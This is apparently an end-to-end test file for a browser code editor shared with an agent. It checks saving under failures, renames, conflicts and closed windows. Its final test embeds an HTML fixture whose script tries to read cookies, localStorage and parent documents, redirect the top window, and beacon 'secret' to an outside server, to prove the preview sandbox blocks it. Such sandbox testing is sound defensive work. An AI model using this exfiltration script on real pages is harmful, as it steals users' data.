import { readFile, rm, writeFile } from "node:fs/promises";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { join } from "node:path";
import type { Page } from "playwright-core";
import { vi } from "vitest";
import type { Daemon } from "../../daemon/daemon.ts";
import { createDeferred } from "../../src/base/deferred.ts";
import { appTest } from "./page-test.ts";

const folderOf = ({ host }: Daemon) =>
  host.world.workspaces.directory.entries.find(({ name }) => name === "main")!.workspaceDirectory;
const tabOf = (page: Page, name: string) => page.getByRole("tab", { name: new RegExp(`^${name}`) });
const textOf = (page: Page) => page.locator(".cm-content").filter({ visible: true });

function refuseToWrite({ type }: { type: string }): void {
  if (type === "fs.file.write.request") throw new Error("The disk is full");
}

async function openFiles(page: Page, address: string): Promise<void> {
  await page.goto(address);
  await page.getByRole("button", { name: /(^|, )main(,|$)/ }).click();
  await page.getByRole("textbox", { name: "Message agent..." }).waitFor();
  await page.keyboard.press("Control+E");
  await page.getByRole("tab", { name: "Files" }).click();
}

const openFile = (page: Page, name: string) => page.getByRole("treeitem", { name, exact: true }).click();

appTest(
  "what is typed is soon on the disk with the line ends that were there, while an agent works on the same file",
  async ({ page, daemon, address, expect }) => {
    const file = join(folderOf(daemon), "mixed.txt");
    const onDisk = (text: string) => expect.poll(() => readFile(file, "utf8")).toBe(text);
    await writeFile(file, "one\r\ntwo\nthree\r\nfour\r\n");
    await openFiles(page, address);
    await openFile(page, "mixed.txt");
    await textOf(page).click();
    await page.keyboard.press("Control+Home");
    await page.keyboard.press("End");
    await page.keyboard.type("1");
    await onDisk("one1\r\ntwo\nthree\r\nfour\r\n");
    // Both halves of a line end go together, and the arrow keys pass them as one.
    await page.keyboard.press("Delete");
    await page.keyboard.press("ArrowDown");
    await page.keyboard.press("End");
    await page.keyboard.press("ArrowRight");
    await page.keyboard.press("Backspace");
    await page.keyboard.type("+");
    await onDisk("one1two\nthree+four\r\n");

    // The agent changes another line: the cursor stays where it is, and so do the steps back.
    await writeFile(file, "agent\none1two\nthree+four\r\n");
    await textOf(page).getByText("agent").waitFor();
    await page.keyboard.type("-");
    await onDisk("agent\none1two\nthree+-four\r\n");
    await page.keyboard.press("Control+Z");
    await page.keyboard.press("Control+Z");
    await onDisk("agent\none1two\nthree\r\nfour\r\n");

    // Slow writes, while the person types on.
    daemon.host.faults.beforeAnswer = ({ type }) =>
      type === "fs.file.write.request" ? new Promise((resolve) => setTimeout(resolve, 1500)) : undefined;
    await page.keyboard.press("Control+End");
    for (const letter of "slowly") {
      await page.keyboard.type(letter);
      await page.keyboard.press("Control+S");
      await page.waitForTimeout(300);
      expect(await page.getByTestId("file-conflict-alert").count()).toBe(0);
    }
    await onDisk("agent\none1two\nthree\r\nfour\r\nslowly");
    daemon.host.faults.beforeAnswer = undefined;
  },
);

appTest(
  "unsaved text outlives a smaller window, a lost line and a deleted file, until the person gives it up",
  async ({ page, daemon, address, expect }) => {
    const file = join(folderOf(daemon), "draft.txt");
    await writeFile(file, "before\n");
    await openFiles(page, address);
    await openFile(page, "draft.txt");
    await textOf(page).click();
    await page.keyboard.press("Control+Home");
    daemon.host.faults.beforeRequest = refuseToWrite;
    await page.keyboard.type("mine ");
    await page.getByText("Save failed").waitFor();
    await page.setViewportSize({ width: 390, height: 800 });
    await textOf(page).getByText("mine before").waitFor();
    await page.setViewportSize({ width: 1280, height: 800 });
    daemon.sessions.drop();
    await textOf(page).getByText("mine before").waitFor();

    daemon.host.faults.beforeRequest = undefined;
    await writeFile(file, "agent\n");
    await page.getByText("This file changed on disk").waitFor();
    // Under the test runner the watcher does not know a missing file by its error.
    const warn = vi.spyOn(console, "warn").mockReturnValue();
    await rm(file);
    await page.getByText("This file was deleted").waitFor();
    warn.mockRestore();
    await writeFile(file, "agent\n");
    await page.getByRole("button", { name: "Overwrite" }).click();
    await expect.poll(() => readFile(file, "utf8")).toBe("mine before\n");

    // The tab of a text that cannot be saved asks before it closes, and the next file opens beside it.
    daemon.host.faults.beforeRequest = refuseToWrite;
    await textOf(page).click();
    await page.keyboard.type("x");
    await page.getByText("Save failed").waitFor();
    await openFile(page, "package.json");
    await tabOf(page, "package.json").waitFor();
    const questions: string[] = [];
    page.once("dialog", (dialog) => {
      questions.push(dialog.message());
      void dialog.accept();
    });
    await tabOf(page, "draft.txt").click({ button: "middle" });
    await tabOf(page, "draft.txt").waitFor({ state: "detached" });
    expect(questions).toHaveLength(1);
    daemon.host.faults.beforeRequest = undefined;
    await openFile(page, "draft.txt");
    await textOf(page).getByText("mine before").waitFor();
    expect(await readFile(file, "utf8")).toBe("mine before\n");

    // A press tries again.
    daemon.host.faults.beforeRequest = refuseToWrite;
    await textOf(page).click();
    await page.keyboard.press("Control+Home");
    await page.keyboard.type("still ");
    const failed = page.getByRole("button", { name: "Save failed" });
    await failed.waitFor();
    daemon.host.faults.beforeRequest = undefined;
    await failed.click();
    await expect.poll(() => readFile(file, "utf8")).toBe("still mine before\n");

    // The page goes while its last word is on a slow line.
    daemon.host.faults.beforeRequest = ({ type }) =>
      type === "fs.file.write.request" ? new Promise<void>(() => {}) : undefined;
    await textOf(page).click();
    await page.keyboard.press("Control+Home");
    await page.keyboard.type("and ");
    await page.reload();
    await textOf(page).getByText("and still mine before").waitFor();
    daemon.host.faults.beforeRequest = undefined;
    await page.reload();
    await expect.poll(() => readFile(file, "utf8")).toBe("and still mine before\n");

    // With another name the file takes its tab along, and what could not be saved.
    daemon.host.faults.beforeRequest = refuseToWrite;
    await textOf(page).click();
    await page.keyboard.press("Control+Home");
    await page.keyboard.type("here ");
    await failed.waitFor();
    await page.getByRole("treeitem", { name: "draft.txt" }).click({ button: "right" });
    await page.getByRole("menuitem", { name: "Rename" }).click();
    vi.spyOn(console, "warn").mockReturnValueOnce(); // As above: the watcher misses the earlier name.
    await page.keyboard.type("final.txt");
    await page.keyboard.press("Enter");
    await tabOf(page, "final.txt").waitFor();
    await textOf(page).getByText("here and still mine before").waitFor();
    expect(await tabOf(page, "draft.txt").count()).toBe(0);
    daemon.host.faults.beforeRequest = undefined;
    await textOf(page).focus();
    await page.keyboard.press("Control+S");
    const renamed = join(folderOf(daemon), "final.txt");
    await expect.poll(() => readFile(renamed, "utf8")).toBe("here and still mine before\n");
  },
);

appTest(
  "who types goes on where they were, whatever else is looked at, closed, renamed or written meanwhile",
  async ({ page, daemon, address, expect }) => {
    const file = join(folderOf(daemon), "notes.txt");
    const onDisk = (text: string) => expect.poll(() => readFile(file, "utf8")).toBe(text);
    await writeFile(file, "first\nlast\n");
    await openFiles(page, address);
    await openFile(page, "notes.txt");
    await textOf(page).click();
    await page.keyboard.press("Control+Home");
    await page.keyboard.type("my ");
    await onDisk("my first\nlast\n");

    // By itself, a browser on Linux pastes at the middle button what was selected last. A warning fails the test.
    await page.evaluate(() => addEventListener("paste", () => console.warn("Something was pasted"), true));
    const otherTab = page.getByRole("tab", { name: /^New/ });
    await page.keyboard.press("Control+T");
    await otherTab.waitFor();
    await tabOf(page, "notes.txt").click();
    await textOf(page).getByText("last").dblclick();
    await otherTab.click({ button: "middle" });
    await expect.poll(() => otherTab.count()).toBe(0);

    // Another program has read the file before.
    await writeFile(file, "first\nlast!\n");
    await textOf(page).getByText("last!").waitFor();
    for (let count = 1; count <= 4; count += 1) {
      await page.keyboard.press("Control+T");
      await expect.poll(() => otherTab.count()).toBe(count);
    }
    await tabOf(page, "notes.txt").click();
    await textOf(page).focus();
    await page.keyboard.press("Control+Z");
    await onDisk("my first\nlast!\n");

    const answered = createDeferred();
    daemon.host.faults.beforeAnswer = ({ type }) => (type === "fs.entry.rename.request" ? answered.promise : undefined);
    await page.getByRole("treeitem", { name: "notes.txt" }).click({ button: "right" });
    await page.getByRole("menuitem", { name: "Rename" }).click();
    vi.spyOn(console, "warn").mockReturnValue(); // The watcher misses the earlier name.
    await page.keyboard.type("todo.txt");
    await page.keyboard.press("Enter");
    await textOf(page).click();
    await page.keyboard.press("Control+Home");
    await page.keyboard.type("Not ");
    answered.resolve();
    await tabOf(page, "todo.txt").waitFor();
    await page.keyboard.type("quite ");
    await expect.poll(() => readFile(join(folderOf(daemon), "todo.txt"), "utf8")).toBe("Not quite my first\nlast!\n");
    daemon.host.faults.beforeAnswer = undefined;
  },
);

appTest(
  "what had not reached the disk when its window was gone is saved by the next one, though nobody looks at the file",
  async ({ browser, daemon, address, expect }) => {
    const file = join(folderOf(daemon), "left.txt");
    await writeFile(file, "before\n");
    const context = await browser.newContext();
    const page = await context.newPage();
    await openFiles(page, address);
    await openFile(page, "left.txt");
    await textOf(page).click();
    await page.keyboard.press("Control+Home");
    daemon.host.faults.beforeRequest = ({ type }) =>
      type === "fs.file.write.request" ? new Promise<void>(() => {}) : undefined;
    await page.keyboard.type("mine ");
    await page.getByText("Saving").waitFor();
    await page.keyboard.press("Control+T");
    await page.getByRole("tab", { name: /^New/, selected: true }).waitFor();
    // A second window is there all the time.
    const other = await context.newPage();
    await other.goto(address);
    await other.getByRole("tab", { name: /^left.txt/ }).waitFor();
    await other.waitForTimeout(1000);
    expect(await readFile(file, "utf8")).toBe("before\n");
    await page.close();
    await other.reload();
    await other
      .getByRole("tab", { name: /^left.txt/ })
      .getByLabel("Unsaved changes")
      .waitFor();
    daemon.host.faults.beforeRequest = undefined;
    await other.reload();
    await expect.poll(() => readFile(file, "utf8")).toBe("mine before\n");
    await context.close();
  },
);

const leaks = (outside: string) => `
  <h1>Page</h1> <a href="#far">Down</a> <a href="${outside}/link">Out</a> <img src="${outside}/image">
  <p id="far" style="margin-top: 3000px">Far</p>
  <script>
    const attempts = [
      () => parent.document.title, () => top.document.title, () => localStorage.length, () => document.cookie,
      () => void (top.location = "${outside}/top"),
    ];
    window.reached = attempts.filter((attempt) => { try { attempt(); return true } catch { return false } }).length;
    fetch("${outside}/fetch").catch(() => {});
    navigator.sendBeacon("${outside}/beacon", "secret");
  </script>`;

appTest(
  "an HTML file runs as a page that reaches neither the app nor the network",
  async ({ browser, daemon, address, expect }) => {
    const asked: (string | undefined)[] = [];
    const server = createServer(({ url }, response) => {
      asked.push(url);
      response.end();
    });
    await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
    const outside = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
    await writeFile(join(folderOf(daemon), "page.html"), leaks(outside));
    // What the browser refuses stands in its console.
    const page = await browser.newPage();
    await openFiles(page, address);
    await openFile(page, "page.html");
    const shown = page.getByTestId("file-html-preview").contentFrame().locator("iframe").contentFrame();
    const run = (code: string) => shown.locator("body").evaluate(code);
    await shown.getByText("Page").waitFor();
    expect(await run("reached")).toBe(0);

    await shown.getByText("Down").click();
    await expect.poll(() => run("scrollY > 1000")).toBe(true);
    // Whatever it tries, it is put back.
    await page.waitForTimeout(1000);
    await shown.getByText("Out").click();
    await expect.poll(() => run("scrollY").catch(() => -1)).toBe(0);
    await shown.getByText("Page").waitFor();
    await run(`void setTimeout(() => (location = "${outside}/leave?secret"))`);
    await expect.poll(() => run("document.readyState").catch(() => "")).toBe("complete");
    await shown.getByText("Page").waitFor();
    expect(asked).toEqual([]);
    await page.close();
    server.close();
  },
);
